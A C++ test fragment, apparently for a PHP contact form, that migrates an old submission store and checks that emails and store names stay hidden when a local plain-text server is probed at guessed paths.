    std::ofstream(m_scratch / ("formdata_folder_" + md5 + ".php")) << "<?php exit; ?>" << old << "\n";
    fs::create_directories(m_scratch / old);
    std::ofstream(m_scratch / old / (old + ".php"), std::ios::binary)
        << "<?php exit; ?>\n\"2020-01-01 10:00:00\",\"10.0.0.1\",\"old@example.org\"\r\n";
    ASSERT_TRUE(Serve(g));
    for (const char* sender : {"first@example.org", "second@example.org"})
        ASSERT_EQ(ServedPost(m_port, "/form.php", {{"email", sender}, {"words", "private words"}}).status, 302)
            << PhpProblems();

    // The earlier store holds every submission; its key has a random name.
    const std::string data = ServedRead(m_scratch / old / (old + ".php"));
    EXPECT_TRUE(std::regex_match(data, std::regex(
        "<\\?php exit; \\?>\n\"2020-01-01 10:00:00\",\"10\\.0\\.0\\.1\",\"old@example\\.org\"\r\n"
        "\"[-0-9 :]+\",\"127\\.0\\.0\\.1\",\"first@example\\.org\",\"private words\"\r\n"
        "\"[-0-9 :]+\",\"127\\.0\\.0\\.1\",\"second@example\\.org\",\"private words\"\r\n")))
        << data;
    EXPECT_FALSE(fs::exists(m_scratch / ("formdata_folder_" + md5 + ".php")));
    const std::vector<fs::path> keys = KeyFiles(m_scratch.Path());
    ASSERT_EQ(keys.size(), 1u);
    EXPECT_TRUE(std::regex_match(keys[0].filename().string(), std::regex("formdata_key_[0-9a-f]{32}\\.php")));
    EXPECT_EQ(ServedRead(keys[0]), "<?php exit; ?>\n" + old + "\n" + m_root.string() + "\n");
    EXPECT_TRUE(KeyFiles(m_root).empty());

    // The outer site: every file as text, no listing.
    ScratchFolder routerFolder{"orvelle-outer-router"};
    const fs::path router = routerFolder / "router.php";
    std::ofstream(router) << "<?php\n$path = realpath($_SERVER['DOCUMENT_ROOT'] . rawurldecode(parse_url("
                             "$_SERVER['REQUEST_URI'], PHP_URL_PATH)));\n"
                             "if ($path === false || !is_file($path)) { http_response_code(404); return true; }\n"
                             "header('Content-Type: text/plain');\nreadfile($path);\nreturn true;\n";
    ChildProcess outer;
    const int port = ChildProcess::FreePort();
    ASSERT_TRUE(outer.Start({m_php, "-S", "127.0.0.1:" + std::to_string(port), "-t", m_scratch.Path().string(),
                             router.string()},
                            (routerFolder / "outer.log").string(), {}, m_scratch.Path().string()));
    ASSERT_TRUE(ChildProcess::WaitForPort(port, 10000));
    // The outer site does hand out text: the page's own source.
    EXPECT_NE(ServedGet(port, "/site/form.php").body.find("function ValidateEmail"), std::string::npos);
    for (const std::string& target : {std::string("/"), std::string("/site/"), "/formdata_folder_" + md5 + ".php",
                                      std::string("/site/formdata_folder.php"), "/formdata_" + md5 + "/formdata.csv",
                                      "/formdata_" + md5 + "/", "/site/formdata_" + md5 + ".php"})
    {
        SCOPED_TRACE(target);
        const ServedAnswer got = ServedGet(port, target);
        EXPECT_NE(got.status, 0);
        EXPECT_EQ(got.body.find("example.org"), std::string::npos) << got.body;
        EXPECT_EQ(got.body.find(old), std::string::npos) << got.body;
    }
    outer.Stop();
    EXPECT_EQ(PhpProblems(), "");
}
